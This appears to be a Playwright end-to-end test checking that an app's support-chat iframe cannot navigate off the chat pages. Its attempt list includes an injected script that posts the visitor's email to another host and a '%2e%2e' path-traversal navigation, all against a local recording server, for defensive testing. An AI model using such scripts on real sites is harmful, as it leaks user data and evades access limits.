import { createServer, type Server } from 'node:http';

import type { Frame, Page } from 'playwright-core';

import { signedInPhone, startStack, until, type Stack } from './helpers';

let stack: Stack;
/** A host of its own that records what reaches it: where a chat page might try to take the user. */
let outside: Server;
let outsideUrl: string;
const outsideHits: string[] = [];

beforeAll(async () => {
  stack = await startStack();
  outside = createServer((request, reply) => {
    outsideHits.push(`${request.method} ${request.url}`);
    reply.writeHead(200, { 'content-type': 'text/html' }).end('<p id="outside">outside</p>');
  });
  await new Promise<void>((resolve) => outside.listen(0, '127.0.0.1', resolve));
  outsideUrl = `http://127.0.0.1:${(outside.address() as { port: number }).port}`;
});

afterAll(async () => {
  await stack?.stop();
  await new Promise((resolve) => outside?.close(resolve));
});

const QUIET = { last_app_message_id: 1_000_000 };
const CHAT_PATH = '/chat/5f0c2a9e8b7d4c1a3e6f9b20/';

/** Opens the support chat from the profile menu and answers its frame once the chat page is up. */
async function openChat(page: Page): Promise<Frame> {
  await page.getByTestId('profile-menu-feedback').click();
  await page.getByTestId('feedback-view').waitFor();
  await page.frameLocator('iframe[title="support-chat"]').getByText('Platewise support').waitFor({ timeout: 15000 });
  const frame = page.frames().find((f) => f.url().includes(CHAT_PATH));
  if (!frame) throw new Error('no chat frame');
  return frame;
}

async function leaveChat(page: Page): Promise<void> {
  // The app's own back: the browser's would step back through the frame's pages first.
  await page.getByTestId('feedback-bar-back').click();
  await page.getByTestId('profile-view').waitFor();
}

test('the chat frame cannot take itself, or a form of what it shows, off the chat pages', async () => {
  const { page, errors, context } = await signedInPhone(stack, QUIET);
  const refusals: string[] = [];
  page.on('console', (m) => {
    if (m.text().includes('Content Security Policy')) refusals.push(m.text());
  });
  await page.getByTestId('main-navigation').waitFor({ timeout: 30000 });
  await page.getByTestId('home-profile').click();
  await page.getByTestId('profile-view').waitFor();

  // Within the chat pages the frame moves freely.
  let frame = await openChat(page);
  await frame.evaluate(`location.href = ${JSON.stringify(`${CHAT_PATH}window123`)}`);
  await page.frameLocator('iframe[title="support-chat"]').getByText('Platewise support').waitFor();
  await until(() => page.frames().some((f) => f.url().endsWith(`${CHAT_PATH}window123`)));
  expect(refusals).toEqual([]);
  await leaveChat(page);

  const attempts: [string, string][] = [
    ['a navigation to another host', `location.href = ${JSON.stringify(`${outsideUrl}/went`)}`],
    [
      'a form post to another host',
      `(function () {
        var form = document.createElement('form');
        form.method = 'post';
        form.action = ${JSON.stringify(`${outsideUrl}/posted`)};
        var field = document.createElement('input');
        field.name = 'shown';
        field.value = document.getElementById('visitor-email').textContent;
        form.appendChild(field);
        document.body.appendChild(form);
        form.submit();
      })()`,
    ],
    ['a navigation out of the chat pages of its own host', `location.href = '/chat/%2e%2e/public/frame-left-the-chat'`],
  ];
  const arrived = () => [...outsideHits, ...stack.api.ctx.requests.filter((r) => r.url.includes('frame-left-the-chat')).map((r) => r.url)];
  for (const [what, script] of attempts) {
    const before = refusals.length;
    frame = await openChat(page);
    await frame.evaluate(script);
    // Either the browser refuses the load, or it arrives where it went.
    await until(() => refusals.length > before || arrived().length > 0);
    expect({ what, arrived: arrived() }).toEqual({ what, arrived: [] });
    await leaveChat(page);
  }
  expect(refusals.every((r) => r.includes('frame-src'))).toBe(true);
  // The storage seeding script runs in every frame, also in the browser's error page that stands
  // in for a refused load, where storage is denied; the app itself raised nothing.
  expect(errors.filter((e) => !e.includes("Failed to read the 'localStorage' property"))).toEqual([]);
  await context.close();
});
